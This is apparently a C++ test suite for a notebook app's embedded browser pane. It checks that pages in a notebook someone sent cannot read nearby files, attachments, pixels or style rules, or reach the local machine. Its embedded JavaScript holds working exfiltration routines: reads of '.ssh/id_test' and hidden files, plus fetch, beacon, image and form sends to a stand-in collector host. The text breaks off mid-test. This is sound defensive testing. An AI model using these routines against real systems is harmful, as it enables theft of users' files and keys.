// A page of a notebook someone sent shows what lies beside the notebook, but its script reads
// none of it, learns no path of the user's, reaches no address of the user's machine or network
// and follows no link by itself.
#include "pages/Browser.h"
#include "pages/BrowserView.h"
#include "pages/NoteControl.h"
#include "pages/NoteSheet.h"
#include "pages/Page.h"
#include "pages/PageRichCommands.h"
#include "pages/ScriptsBar.h"

#include "FakeLinkActions.h"
#include "dialogs/ChangeExt.h"
#include "dialogs/EditExt.h"
#include "editors/EditEx.h"
#include "platform/browser/WebSchemes.h"
#include "storage/Files.h"
#include "support/FileBytes.h"
#include "support/OwnNetwork.h"
#include "support/ScriptedPrompter.h"
#include "PageControlFixture.h"

#include <QBuffer>
#include <QComboBox>
#include <QDir>
#include <QFile>
#include <QImage>
#include <QPushButton>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTest>
#include <QNetworkDatagram>
#include <QUdpSocket>

#include <algorithm>
#include <cstdlib>
#include <unistd.h>
#include <filesystem>
#include <functional>
#include <map>
#include <memory>
#include <ostream>
#include <string>
#include <utility>
#include <vector>

using namespace orrelin;
using namespace win::literals;

namespace {

// Text that must never leave the files it is written in.
constexpr char kDotFile[] = "SECRET-OF-THE-DOT-FILE";
constexpr char kSshKey[] = "SECRET-OF-THE-HIDDEN-FOLDER";
// Read as a script or a style sheet, it would name itself in the error or the rule.
constexpr char kVisible[] = "TEXT_OF_THE_VISIBLE_FILE";
// In the page itself: a written page, as any other of the notebook, is the pane's to show and no
// script's to read (the same address serves the pages of the notebook's other tabs).
constexpr char kOwnPage[] = "TEXT-OF-THE-WRITTEN-PAGE";
// A page with frames, each framed document an origin of its own, loads in seconds; under the
// sanitizers on a busy machine it takes many times that. A wait for a page ends at this limit.
constexpr int kPageLoadLimitMs = 300'000;

// The server on another host that a hostile page sends what it found to, or a proxy: it keeps
// every request it gets (its first line, headers and body) and answers each with an empty page, or
// with what `Answer` makes of it.
class TCollector {
public:
    explicit TCollector(const QHostAddress& address = QHostAddress(QHostAddress::LocalHost))
    {
        server_.listen(address);
        QObject::connect(&server_, &QTcpServer::newConnection, &server_, [this] {
            while (QTcpSocket* socket = server_.nextPendingConnection()) {
                ++connections;
                auto* received = new QByteArray;
                QObject::connect(socket, &QTcpSocket::readyRead, socket, [this, socket, received] {
                    *received += socket->readAll();
                    const qsizetype headEnd = received->indexOf("\r\n\r\n");
                    if (headEnd < 0)
                        return;
                    const QByteArray lower = received->left(headEnd).toLower();
                    const qsizetype lengthAt = lower.indexOf("content-length:");
                    const qsizetype length = lengthAt < 0 ? 0 : lower.mid(lengthAt + 15, lower.indexOf("\r\n", lengthAt) - lengthAt - 15).trimmed().toLongLong();
                    if (received->size() < headEnd + 4 + length)
                        return;
                    requests.push_back(QByteArray::fromPercentEncoding(*received));
                    const QByteArray answer = Answer ? Answer(received->left(headEnd)) : QByteArray();
                    received->clear();
                    socket->write(!answer.isEmpty() ? answer
                                                    : QByteArray("HTTP/1.1 200 OK\r\nContent-Type: text/plain\r\nContent-Length: 0\r\n"
                                                                 "Connection: close\r\n\r\n"));
                    socket->disconnectFromHost();
                });
                QObject::connect(socket, &QTcpSocket::disconnected, socket, [socket, received] {
                    delete received;
                    socket->deleteLater();
                });
            }
        });
    }
    quint16 Port() const { return server_.serverPort(); }
    bool Received(const char* text) const { return Count(text) > 0; }
    // The requests that hold `text`.
    int Count(const char* text) const
    {
        int count = 0;
        for (const QByteArray& request : requests) {
            if (request.contains(text))
                ++count;
        }
        return count;
    }
    // The whole answer to a request head (as sent); empty: the empty page.
    std::function<QByteArray(const QByteArray& head)> Answer;
    QList<QByteArray> requests;
    int connections = 0;

private:
    QTcpServer server_;
};

class PageBrowserFilesTest : public testsupport::PageControlFixture {
protected:
    // Opens `file` with the browser view on and shows its node "web" in a node tab; its sheet
    // once it shows the node (in the browser pane, with `inPane`), else nullptr.
    T_NoteSheet* OpenWebNode(const std::string& file, bool inPane, bool trusted = true)
    {
        if (control->OpenFile(file, false, false) < 0)
            return nullptr;
        TfraPage* page = control->GetActivePage();
        // The user allowed the notebook's scripts: what they reach is what these tests measure.
        if (trusted)
            page->ChangeTrust(true);
        page->Notes()->SetBrowserView(true);
        page->Tree()->SelectNode(FindTitle(*page, "web"));
        T_NoteSheet* sheet = nullptr;
        const bool shown = QTest::qWaitFor([&] {
            Settle();
            sheet = control->GetActiveSheet();
            return sheet && sheet->Node() && sheet->Node()->Text() == "web" &&
                   (!inPane || sheet->GetFlag(T_NoteSheet::kFlagBrowserShowing));
        }, kPageLoadLimitMs);
        return shown ? sheet : nullptr;
    }
    // Opens `file` and shows its node "web" in the browser pane.
    T_Browser* ShowWebNode(const std::string& file, bool trusted = true)
    {
        T_NoteSheet* sheet = OpenWebNode(file, true, trusted);
        return sheet ? sheet->BrowserPane() : nullptr;
    }
    // A notebook "book/NAME.qon" with one node "web" of extension `ext` holding `text`.
    std::string WriteWebBook(const std::string& text, const std::string& ext = "html", const std::string& name = "web")
    {
        QDir(temp.path()).mkpath("book");
        testsupport::NotebookFixture book;
        T_TreeNode* web = book.Plain("web");
        web->Ext = ext;
        web->Body = text + "\r\n";
        const std::string file = Path("book/" + name + ".qon");
        book.Save(file);
        return file;
    }
    static void Write(const QString& path, const QByteArray& bytes)
    {
        QFile file(path);
        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
        file.write(bytes);
    }
};

// The folder of a notebook someone sent: a hidden file, a hidden folder, a text, a picture and a
// style sheet beside the notebook. The page tries every way to read them and every way to send
// what it found to a server of another host and into the user's machine.
TEST_F(PageBrowserFilesTest, APageShowsTheFilesBesideItsNotebookButItsScriptReadsAndSendsNone)
{
    TCollector collector;
    ASSERT_GT(collector.Port(), 0);
    // The collector's host name leads to this machine, as any name may; the engine reads this
    // before its first page.
    qputenv("QTWEBENGINE_CHROMIUM_FLAGS", "--disable-gpu --host-resolver-rules=\"MAP collector.test 127.0.0.1\"");

    const QDir folder(temp.filePath("book"));
    ASSERT_TRUE(folder.mkpath(".ssh"));
    Write(folder.filePath(".secret"), kDotFile);
    Write(folder.filePath(".ssh/id_test"), kSshKey);
    Write(folder.filePath("beside.txt"), QByteArray(kVisible) + "\n{}\n");
    Write(folder.filePath("beside.css"), "#styled { display: block; width: 123px; }");
    QImage image(7, 5, QImage::Format_RGB32);
    image.fill(Qt::blue);
    ASSERT_TRUE(image.save(folder.filePath("beside.png")));

    const std::string absolute = QDir(temp.path()).canonicalPath().toStdString() + "/book/";
    const std::string collect = "http://collector.test:" + std::to_string(collector.Port()) + "/";
    const std::string direct = "http://127.0.0.1:" + std::to_string(collector.Port()) + "/";
    const std::string html = "<!-- " + std::string(kOwnPage) + " -->" + R"(<html><head><link rel="stylesheet" href="./beside.css"></head><body>
<link id="textstyle" rel="stylesheet" href="./beside.txt">
<script>window.onerror = function (m) { window.errors = (window.errors || '') + m; };</script>
<script src="./beside.txt"></script>
<a id="base" href="./">folder</a><span id="styled">styled</span>
<img id="pic" src="./beside.png">
<iframe id="frame" src="./beside.txt"></iframe><iframe id="hidden" src="./.secret"></iframe>
<iframe name="sink" style="display:none"></iframe><pre id="out"></pre>
<script>
var collect = ')" + collect + R"(', direct = ')" + direct + R"(';
var found = [];
function send(what) {
  try { fetch(collect + 'fetch?d=' + encodeURIComponent(what), {mode: 'no-cors'}); } catch (e) {}
  try { new Image().src = collect + 'img?d=' + encodeURIComponent(what); } catch (e) {}
  try { navigator.sendBeacon(collect + 'beacon', 'd=' + what); } catch (e) {}
  try {
    var f = document.createElement('form'); f.method = 'POST'; f.action = collect + 'form'; f.target = 'sink';
    var i = document.createElement('input'); i.name = 'd'; i.value = what; f.appendChild(i);
    document.body.appendChild(f); f.submit();
  } catch (e) {}
}
function keep(how, text) {
  if (!text) return;
  found.push(how + ':' + text);
  document.getElementById('out').textContent = found.join('\n');
  send(how + ':' + text);
}
var base = document.getElementById('base').href;
keep('base', base);
var names = ['.secret', '.ssh/id_test', 'beside.txt'];
var urls = [location.href];
names.forEach(function (n) {
  urls.push(base + n);
  urls.push('qon://doc)" + absolute + R"(' + n);
  urls.push('file://)" + absolute + R"(' + n);
});
urls.forEach(function (u) {
  try { var x = new XMLHttpRequest(); x.open('GET', u, false); x.send(); keep('sync', x.responseText); } catch (e) {}
  try { var y = new XMLHttpRequest(); y.onload = function () { keep('async', y.responseText); }; y.open('GET', u); y.send(); } catch (e) {}
  try { fetch(u).then(function (r) { return r.text(); }).then(function (t) { keep('fetch', t); }, function () {}); } catch (e) {}
});
function frames() {
  keep('errors', window.errors);
  try {
    var sheet = document.getElementById('textstyle').sheet;
    keep('rules', Array.prototype.map.call(sheet.cssRules, function (r) { return r.cssText; }).join(' '));
  } catch (e) {}
  ['frame', 'hidden'].forEach(function (id) {
    try { keep('frame', document.getElementById(id).contentDocument.body.textContent); } catch (e) {}
    try { keep('frame', window.frames[id === 'frame' ? 0 : 1].document.body.textContent); } catch (e) {}
  });
  try {
    var c = document.createElement('canvas'); c.width = 7; c.height = 5;
    var g = c.getContext('2d'); g.drawImage(document.getElementById('pic'), 0, 0);
    keep('pixels', Array.prototype.join.call(g.getImageData(0, 0, 1, 1).data, ','));
  } catch (e) {}
  try { fetch(direct + 'direct', {mode: 'no-cors'}); new Image().src = direct + 'direct-img'; } catch (e) {}
  try { new Image().src = 'http://localhost:)" + std::to_string(collector.Port()) + R"(/direct-name'; } catch (e) {}
  send('channels-work');
  setTimeout(function () { document.getElementById('out').setAttribute('data-done', '1'); }, 1500);
}
window.addEventListener('load', function () { setTimeout(frames, 300); });
</script></body></html>)";
    T_Browser* pane = ShowWebNode(WriteWebBook(html));
    ASSERT_NE(pane, nullptr);
    ASSERT_TRUE(QTest::qWaitFor([&] {
        return pane->RunScript(QStringLiteral("document.getElementById('out').getAttribute('data-done')")).toString() == "1";
    }, 20000));
    // Every way to send was open: the server heard each of them.
    ASSERT_TRUE(QTest::qWaitFor([&] {
        for (const char* way : {"GET /fetch?d=channels-work", "GET /img?d=channels-work", "POST /beacon", "POST /form"}) {
            if (!collector.Received(way))
                return false;
        }
        return true;
    }, 10000)) << collector.requests.join("\n----\n").toStdString();
    QTest::qWait(500);

    const QString learned = pane->RunScript(QStringLiteral("document.getElementById('out').textContent")).toString();
    for (const char* secret : {kDotFile, kSshKey, kVisible, kOwnPage, "pixels:"}) {
        EXPECT_FALSE(learned.contains(QLatin1String(secret))) << secret << " in what the page learned:\n" << learned.toStdString();
        EXPECT_FALSE(collector.Received(secret)) << secret << " reached the server";
    }
    EXPECT_EQ(pane->RunScript(QStringLiteral("document.getElementById('base').href")).toString(), QStringLiteral("qon-folder:/"))
        << "the page's \"./\" names the notebook's folder without its path";
    EXPECT_FALSE(collector.Received("direct")) << "a request went straight to the user's machine";

    // What the page shows still shows.
    EXPECT_EQ(pane->RunScript(QStringLiteral("document.getElementById('pic').naturalWidth")).toInt(), 7);
    EXPECT_EQ(pane->RunScript(QStringLiteral("document.getElementById('styled').offsetWidth")).toInt(), 123);
}

// A picture, style sheets and scripts, served once from the notebook's folder and once as
// attachments of the page's own node. The page shows the picture and applies the style sheets
// (one imported by the other, by an address relative to itself), runs the scripts, and tries
// every interface that would give it the picture's pixels, the sheets' rules or the words of a
// file run as a script, sending what it finds to a server of another host. A trusted page runs
// the scripts, but learns nothing of the files but what a script of theirs defines; a page not
// trusted runs nothing, and still shows the picture and the style.
TEST_F(PageBrowserFilesTest, WhatTheFolderAndTheNodesServeShowsButGivesThePageNothingToRead)
{
    TCollector collector;
    ASSERT_GT(collector.Port(), 0);
    qputenv("QTWEBENGINE_CHROMIUM_FLAGS", "--disable-gpu --host-resolver-rules=\"MAP collector.test 127.0.0.1\"");

    QImage image(7, 5, QImage::Format_RGB32);
    image.fill(QColor(10, 200, 30));
    QByteArray png;
    QBuffer pngBuffer(&png);
    ASSERT_TRUE(pngBuffer.open(QIODevice::WriteOnly) && image.save(&pngBuffer, "PNG"));
    // A tenth of a second of silence, 8 kHz, 8 bits, one channel.
    const auto le = [](quint32 value, int bytes) {
        QByteArray out;
        for (int i = 0; i < bytes; ++i)
            out += char((value >> (8 * i)) & 0xFF);
        return out;
    };
    const QByteArray samples(800, char(0x80));
    const QByteArray wav = "RIFF" + le(36 + samples.size(), 4) + "WAVEfmt " + le(16, 4) + le(1, 2) + le(1, 2) + le(8000, 4) +
                           le(8000, 4) + le(1, 2) + le(8, 2) + "data" + le(samples.size(), 4) + samples;
    // The words that must not leave their files: rules of the style sheets, and a file that is no
    // script but whose only word an error message would name. What the script defines is the
    // page's once it runs.
    const std::vector<std::pair<std::string, QByteArray>> files = {
        {"pic.png", png},
        {"tone.wav", wav},
        {"look.css", "@import url(more.css);\n#styled { display: block; width: 123px; }\n.rule-of-the-sheet { color: red; }\n"},
        {"more.css", "#imported { display: block; width: 77px; }\n.rule-of-the-import { color: red; }\n"},
        {"config.js", "var definedByTheScript = 'WORD-OF-THE-SCRIPT';\n"},
        {"word.js", "hunter2pw\n"},
    };
    const std::string collect = "http://collector.test:" + std::to_string(collector.Port()) + "/";
    const auto page = [&](const std::string& base) {
        return R"(<html><head>
<script>var errors = []; window.onerror = function (m) { errors.push(m); };</script>
<link id="link" rel="stylesheet" href=")" + base + R"(look.css">
<script src=")" + base + R"(config.js"></script>
<script src=")" + base + R"(word.js"></script>
</head><body><span id="styled">styled</span><span id="imported">imported</span>
<img id="pic" src=")" + base + R"(pic.png"><audio id="tone" preload="auto" src=")" + base + R"(tone.wav"></audio>
<pre id="out"></pre>
<script>
var collect = ')" + collect + R"(', base = ')" + base + R"(';
function send(what) { new Image().src = collect + 'img?d=' + encodeURIComponent(what); }
function keep(how, text) {
  if (!text) return;
  document.getElementById('out').textContent += how + ':' + text + '\n';
  send(how + ':' + text);
}
function canvas() { var c = document.createElement('canvas'); c.width = 7; c.height = 5; document.body.appendChild(c); return c; }
async function frameBytes(frame) {
  var bytes = new Uint8Array(frame.allocationSize());
  await frame.copyTo(bytes);
  frame.close();
  return Array.prototype.join.call(bytes.slice(0, 8), ',');
}
function rulesOf(sheet) { return Array.prototype.map.call(sheet.cssRules, function (r) { return r.cssText; }).join(' '); }
window.addEventListener('load', async function () {
  var pic = document.getElementById('pic'), link = document.getElementById('link');
  var bitmap = null;
  try { bitmap = await createImageBitmap(pic); } catch (e) {}
  var routes = {
    'pixels-canvas': function () { var g = canvas().getContext('2d'); g.drawImage(pic, 0, 0); return g.getImageData(0, 0, 1, 1).data.join(','); },
    'pixels-videoframe': function () { return frameBytes(new VideoFrame(pic, {timestamp: 0})); },
    'pixels-bitmap-videoframe': function () { return frameBytes(new VideoFrame(bitmap, {timestamp: 0})); },
    'pixels-bitmap-canvas': function () { var g = canvas().getContext('2d'); g.drawImage(bitmap, 0, 0); return g.getImageData(0, 0, 1, 1).data.join(','); },
    'pixels-offscreen': async function () {
      var c = new OffscreenCanvas(7, 5), g = c.getContext('2d'); g.drawImage(pic, 0, 0);
      return new Uint8Array(await (await c.convertToBlob()).arrayBuffer()).join(',');
    },
    'pixels-webgl': function () {
      var gl = canvas().getContext('webgl');
      var texture = gl.createTexture(); gl.bindTexture(gl.TEXTURE_2D, texture);
      gl.texImage2D(gl.TEXTURE_2D, 0, gl.RGBA, gl.RGBA, gl.UNSIGNED_BYTE, pic);
      var fb = gl.createFramebuffer(); gl.bindFramebuffer(gl.FRAMEBUFFER, fb);
      gl.framebufferTexture2D(gl.FRAMEBUFFER, gl.COLOR_ATTACHMENT0, gl.TEXTURE_2D, texture, 0);
      var px = new Uint8Array(4); gl.readPixels(0, 0, 1, 1, gl.RGBA, gl.UNSIGNED_BYTE, px);
      return px.join(',');
    },
    'pixels-decoder': async function () {
      var response = await fetch(base + 'pic.png');
      var decoded = await new ImageDecoder({data: response.body, type: 'image/png'}).decode();
      return frameBytes(decoded.image);
    },
    'rules': function () { return rulesOf(link.sheet); },
    'rules-imported': function () { return rulesOf(link.sheet.cssRules[0].styleSheet); },
    'rules-legacy': function () { return link.sheet.rules[1].cssText; },
    'rules-of-every-sheet': function () { return Array.prototype.map.call(document.styleSheets, function (sheet) { try { return rulesOf(sheet); } catch (e) { return ''; } }).join(' '); },
    'script-errors': function () { return errors.join(' '); },
    'script-global': function () { return window.definedByTheScript; },
  };
  for (var how in routes) {
    try { keep(how, await routes[how]()); } catch (e) {}
  }
  send('control-channel-open');
  setTimeout(function () { document.getElementById('out').setAttribute('data-done', '1'); }, 1000);
});
</script></body></html>)";
    };
    const auto run = [&](T_Browser* pane, const char* script) { return pane->RunScript(QString::fromLatin1(script)); };

    struct Case {
        const char* base;       // where the page finds the files
        bool besideNotebook;    // the files lie in the notebook's folder, else are attachments of its node
        bool trusted;
    };
    const Case cases[] = {
        {"./", true, true},
        {"node:/web/", false, true},
        {"./", true, false},
        {"node:/web/", false, false},
    };
    int made = 0;
    for (const Case& c : cases) {
        SCOPED_TRACE(std::string(c.base) + (c.trusted ? " trusted" : " not trusted"));
        collector.requests.clear();
        const std::string book = "book-" + std::to_string(++made);
        ASSERT_TRUE(QDir(temp.path()).mkpath(QString::fromStdString(book)));
        const std::string work = Path(book + "/work");
        testsupport::NotebookFixture notebook;
        T_TreeNode* web = notebook.Plain("web");
        web->Ext = "html";
        web->Body = page(c.base) + "\r\n";
        for (size_t i = 0; i < files.size(); ++i) {
            const auto& [name, bytes] = files[i];
            if (c.besideNotebook) {
                Write(QString::fromStdString(Path(book + "/" + name)), bytes);
            } else {
                std::filesystem::create_directories(work);
                testsupport::Spit(T_NoteFile::AttachmentWorkFileName(work, int32_t(i + 1)), bytes.toStdString());
                web->AddAttachment(name, int32_t(i + 1) | R_Attach::kInWorkFile);
            }
        }
        notebook.root->KeepIndex = -1;
        const std::string file = Path(book + "/web.qon");
        notebook.file.SaveToFile(file, {}, c.besideNotebook ? "" : work, "", notebook.root);

        T_Browser* pane = ShowWebNode(file, c.trusted);
        ASSERT_NE(pane, nullptr);
        // The picture shows, the sound plays and the style sheets apply, whatever the trust.
        EXPECT_TRUE(QTest::qWaitFor([&] { return run(pane, "document.getElementById('pic').naturalWidth").toInt() == 7; }, 20000));
        EXPECT_TRUE(QTest::qWaitFor([&] { return run(pane, "document.getElementById('tone').duration").toDouble() > 0.05; }, 20000));
        EXPECT_TRUE(QTest::qWaitFor([&] {
            return run(pane, "getComputedStyle(document.getElementById('styled')).width").toString() == QLatin1String("123px") &&
                   run(pane, "getComputedStyle(document.getElementById('imported')).width").toString() == QLatin1String("77px");
        }, 20000));

        if (c.trusted) {
            ASSERT_TRUE(QTest::qWaitFor([&] { return run(pane, "document.getElementById('out').getAttribute('data-done')").toString() == "1"; }, 30000));
            ASSERT_TRUE(QTest::qWaitFor([&] { return collector.Received("GET /img?d=control-channel-open"); }, 10000))
                << collector.requests.join("\n----\n").toStdString();
            // The page's own scripts ran, and their errors came without their words.
            EXPECT_TRUE(collector.Received("script-global:WORD-OF-THE-SCRIPT"));
            EXPECT_TRUE(collector.Received("script-errors:Script error."));
        } else {
            // What a script of the page would send had it run.
            QTest::qWait(1500);
            EXPECT_FALSE(collector.Received("control-channel-open")) << "a script of a notebook not trusted ran";
            EXPECT_FALSE(collector.Received("script-global")) << "a script of the folder ran";
        }
        for (const char* secret : {"pixels-", "rules", "rule-of-the-sheet", "rule-of-the-import", "hunter2pw", "200,30"})
            EXPECT_FALSE(collector.Received(secret)) << secret << " reached the server";
    }
}

// A notebook someone sent, whose page asks that its full address go out as the referrer, takes
// a style sheet of its folder or of its node, which imports a sheet and a picture of another
// host: that host learns no address of the relay (whose word would have opened the notebook).
TEST_F(PageBrowserFilesTest, NoAddressOfTheRelayLeavesAPageAsItsReferrer)
{
    TCollector collector;
    ASSERT_GT(collector.Port(), 0);
    qputenv("QTWEBENGINE_CHROMIUM_FLAGS", "--disable-gpu --host-resolver-rules=\"MAP collector.test 127.0.0.1\"");
    const std::string outside = "http://collector.test:" + std::to_string(collector.Port()) + "/";
    const std::string sheet = "@import url(" + outside + "imported.css);\nbody { background: url(" + outside + "bg.png); }\n";

    struct Case {
        const char* base;
        bool besideNotebook;
    };
    int made = 0;
    for (const Case c : {Case{"./", true}, Case{"node:/web/", false}}) {
        SCOPED_TRACE(c.base);
        collector.requests.clear();
        const std::string book = "sent-" + std::to_string(++made);
        ASSERT_TRUE(QDir(temp.path()).mkpath(QString::fromStdString(book)));
        testsupport::NotebookFixture notebook;
        T_TreeNode* web = notebook.Plain("web");
        web->Ext = "html";
        web->Body = "<html><head><meta name=\"referrer\" content=\"unsafe-url\"><link rel=\"stylesheet\" href=\"" +
                    std::string(c.base) + "look.css\"></head><body>sent</body></html>\r\n";
        const std::string work = Path(book + "/work");
        if (c.besideNotebook) {
            Write(QString::fromStdString(Path(book + "/look.css")), QByteArray::fromStdString(sheet));
        } else {
            std::filesystem::create_directories(work);
            testsupport::Spit(T_NoteFile::AttachmentWorkFileName(work, 1), sheet);
            web->AddAttachment("look.css", 1 | R_Attach::kInWorkFile);
        }
        notebook.root->KeepIndex = -1;
        const std::string file = Path(book + "/web.qon");
        notebook.file.SaveToFile(file, {}, c.besideNotebook ? "" : work, "", notebook.root);

        ASSERT_NE(ShowWebNode(file, false), nullptr);
        // The sheet applied, and asked the other host for what it names.
        ASSERT_TRUE(QTest::qWaitFor([&] { return collector.Received("GET /imported.css") && collector.Received("GET /bg.png"); }, 20000))
            << collector.requests.join("\n----\n").toStdString();
        for (const QByteArray& request : collector.requests) {
            EXPECT_FALSE(request.contains("127.0.0.1")) << request.toStdString();
            EXPECT_FALSE(request.toLower().contains("referer:")) << request.toStdString();
        }
    }
}

// Pages of a trusted notebook's folder and of its attachments frame the files beside them, other
// nodes and attachments, and try to read them through the frames, and a framed page its parent.
// Every such document is an origin of its own: nothing of them arrives at the other host, while
// the framed pages still show and run their scripts. The relay's address a framed page learns of
// itself opens nothing to another program.
TEST_F(PageBrowserFilesTest, FramedDocumentsOfTheFolderAndOfTheAttachmentsReadNothingOfEachOther)
{
    TCollector collector;
    ASSERT_GT(collector.Port(), 0);
    qputenv("QTWEBENGINE_CHROMIUM_FLAGS", "--disable-gpu --host-resolver-rules=\"MAP collector.test 127.0.0.1\"");
    const std::string collect = "http://collector.test:" + std::to_string(collector.Port()) + "/";
    // Reads every frame it holds once they have loaded, and what its parent shows; sends all it
    // got and, once the server has answered all of that, `done`.
    const auto reader = [&](const std::string& frames, const std::string& done) {
        return R"(<html><body><pre id="out"></pre>)" + frames + R"(<script>
var collect = ')" + collect + R"(';
var sent = [];
function send(what) {
  sent.push(new Promise(function (answered) {
    var image = new Image();
    image.onload = image.onerror = answered;
    image.src = collect + 'img?d=' + encodeURIComponent(what);
  }));
}
window.addEventListener('load', function () { setTimeout(function () {
  send('at:' + location.href);
  for (var i = 0; i < window.frames.length; ++i) {
    try { send('frame:' + window.frames[i].document.documentElement.textContent); } catch (e) {}
    try { send('frame:' + document.getElementsByTagName('iframe')[i].contentDocument.body.textContent); } catch (e) {}
  }
  try { if (parent !== window) send('parent:' + parent.document.body.textContent); } catch (e) {}
  Promise.all(sent).then(function () { send(')" + done + R"('); });
}, 500); });
</script></body></html>)";
    };

    // The folder: a page that frames what lies beside it, a page below it that reads its parent,
    // and a second name of a file outside the folder.
    ASSERT_TRUE(QDir(temp.path()).mkpath("book/sub"));
    Write(temp.filePath("book/beside.txt"), "SECRET-BESIDE");
    Write(temp.filePath("book/config.js"), "var SECRET_CONFIG = 1;");
    Write(temp.filePath("book/style.css"), ".SECRET-STYLE { color: red; }");
    Write(temp.filePath("outside.txt"), "SECRET-OUTSIDE");
    ASSERT_EQ(::link(temp.filePath("outside.txt").toLocal8Bit().constData(), temp.filePath("book/linked.txt").toLocal8Bit().constData()), 0);
    Write(temp.filePath("book/sub/page.html"), QByteArray::fromStdString(reader("<p>SECRET-SUBPAGE</p>", "subpage-done")));
    std::string frames;
    for (const char* name : {"beside.txt", "config.js", "style.css", "linked.txt", "sub/page.html"})
        frames += "<iframe src=\"./" + std::string(name) + "\"></iframe><iframe src=\"qon-folder:/" + name + "\"></iframe>";
    Write(temp.filePath("book/reader.html"), QByteArray::fromStdString("<p>SECRET-READER</p>" + reader(frames, "reader-done")));
    T_Browser* pane = ShowWebNode(WriteWebBook(">>> file://./reader.html"));
    ASSERT_NE(pane, nullptr);
    // The page below is framed twice, by its "./" and its "qon-folder:" address.
    ASSERT_TRUE(QTest::qWaitFor([&] { return collector.Received("d=reader-done") && collector.Count("d=subpage-done") == 2; }, kPageLoadLimitMs))
        << collector.requests.join("\n----\n").toStdString();
    EXPECT_EQ(pane->LocationUrl(), "qon-folder:/reader.html") << "the folder's page is the pane's page";

    // Attachments: the node's page frames an attachment page, which frames another node and an
    // attachment.
    ASSERT_TRUE(QDir(temp.path()).mkpath("book2/work"));
    testsupport::NotebookFixture notebook;
    T_TreeNode* web = notebook.Plain("web");
    web->Ext = "html";
    web->Body = "<p>SECRET-NODE-PAGE</p><iframe src=\"node:/web/inner.html\"></iframe>\r\n";
    notebook.Plain("memo")->Body = "SECRET-MEMO\r\n";
    const std::string work = Path("book2/work");
    testsupport::Spit(T_NoteFile::AttachmentWorkFileName(work, 1),
                      reader("<iframe src=\"node:/memo\"></iframe><iframe src=\"node:/web/secret.txt\"></iframe><iframe src=\"secret.txt\"></iframe>",
                             "inner-done"));
    web->AddAttachment("inner.html", 1 | R_Attach::kInWorkFile);
    testsupport::Spit(T_NoteFile::AttachmentWorkFileName(work, 2), "SECRET-ATTACHMENT");
    web->AddAttachment("secret.txt", 2 | R_Attach::kInWorkFile);
    notebook.root->KeepIndex = -1;
    notebook.file.SaveToFile(Path("book2/web.qon"), {}, work, "", notebook.root);
    ASSERT_NE(ShowWebNode(Path("book2/web.qon")), nullptr);
    ASSERT_TRUE(QTest::qWaitFor([&] { return collector.Received("d=inner-done"); }, kPageLoadLimitMs))
        << collector.requests.join("\n----\n").toStdString();

    for (const char* secret : {"SECRET-BESIDE", "SECRET_CONFIG", "SECRET-STYLE", "SECRET-OUTSIDE", "SECRET-SUBPAGE", "SECRET-READER",
                               "SECRET-NODE-PAGE", "SECRET-MEMO", "SECRET-ATTACHMENT"})
        EXPECT_FALSE(collector.Received(secret)) << secret << " reached the server";

    // A framed page learns its own address, the relay's; any other program asking for it gets
    // nothing, here a request of this test's own with every header but the engine's key.
    QByteArray relayAddress;
    for (const QByteArray& request : collector.requests) {
        const qsizetype at = request.indexOf("d=at:http://" + QByteArray(web::kRelayHost) + ":");
        if (at >= 0)
            relayAddress = request.mid(at + 5, request.indexOf(' ', at) - at - 5);
    }
    ASSERT_FALSE(relayAddress.isEmpty()) << collector.requests.join("\n----\n").toStdString();
    const QUrl relayUrl = QUrl::fromEncoded(relayAddress);
    QTcpSocket socket;
    socket.connectToHost(QStringLiteral("127.0.0.1"), quint16(relayUrl.port()));
    ASSERT_TRUE(socket.waitForConnected(5000));
    socket.write("GET " + relayUrl.path(QUrl::FullyEncoded).toLatin1() + " HTTP/1.1\r\nHost: " + relayUrl.authority().toLatin1() + "\r\n\r\n");
    QByteArray answer;
    EXPECT_TRUE(QTest::qWaitFor([&] {
        answer += socket.readAll();
        return socket.state() == QAbstractSocket::UnconnectedState;
    }, 10000));
    EXPECT_TRUE(answer.isEmpty()) << answer.left(300).toStdString();
}

// A server of another host sends a notebook's page on to a server of this machine, named by
// number, as a redirect: the frames of a page, the pane's own page named by the node's first
// line, and the frames a web page's script makes and moves. The machine's server hears nothing,
// however often the pages load.
TEST_F(PageBrowserFilesTest, NoRedirectLeadsANavigationToThisMachine)
{
    TCollector outside;
    TCollector machine;
    ASSERT_GT(outside.Port(), 0);
    ASSERT_GT(machine.Port(), 0);
    qputenv("QTWEBENGINE_CHROMIUM_FLAGS", "--disable-gpu --host-resolver-rules=\"MAP outside.test 127.0.0.1\"");
    const std::string host = "http://outside.test:" + std::to_string(outside.Port());
    const std::string local = "http://127.0.0.1:" + std::to_string(machine.Port()) + "/";
    const auto via = [&](const std::string& what) { return host + "/redir?to=" + local + what; };
    // A web page whose script frames the redirect, and moves a frame to it once it has loaded.
    const std::string webPage = R"(<html><body><iframe id="g" src="about:blank"></iframe><script>
var f = document.createElement('iframe'); f.src = ')" + via("frame-of-web-page") + R"('; document.body.appendChild(f);
window.addEventListener('load', function () { document.getElementById('g').src = ')" + via("frame-moved") + R"('; });
</script></body></html>)";
    outside.Answer = [&](const QByteArray& head) -> QByteArray {
        const QByteArray target = head.split(' ').value(1);
        if (target.startsWith("/redir?to="))
            return "HTTP/1.1 302 Found\r\nLocation: " + target.mid(10) + "\r\nContent-Length: 0\r\nConnection: close\r\n\r\n";
        if (target == "/page.html")
            return "HTTP/1.1 200 OK\r\nContent-Type: text/html\r\nContent-Length: " + QByteArray::number(qsizetype(webPage.size())) +
                   "\r\nConnection: close\r\n\r\n" + QByteArray::fromStdString(webPage);
        return {};
    };
    const auto asked = [&](const std::string& what) { return outside.Received(("GET /redir?to=" + local + what + " ").c_str()); };

    std::string frames;
    for (int i = 0; i < 20; ++i)
        frames += "<iframe src=\"" + via("frame-" + std::to_string(i)) + "\"></iframe>";
    for (int round = 0; round < 3; ++round) {
        SCOPED_TRACE("round " + std::to_string(round));
        const std::string n = std::to_string(round);
        // The frames of a notebook not trusted.
        T_Browser* pane = ShowWebNode(WriteWebBook("<html><body>" + frames + "</body></html>", "html", "frames" + n), false);
        ASSERT_NE(pane, nullptr);
        ASSERT_TRUE(QTest::qWaitFor([&] {
            for (int i = 0; i < 20; ++i) {
                if (!asked("frame-" + std::to_string(i)))
                    return false;
            }
            return pane->RunScript(QStringLiteral("document.readyState")).toString() == QLatin1String("complete");
        }, 20000)) << outside.requests.join("\n----\n").toStdString();

        // The pane's own page, named by the node's first line.
        outside.requests.clear();
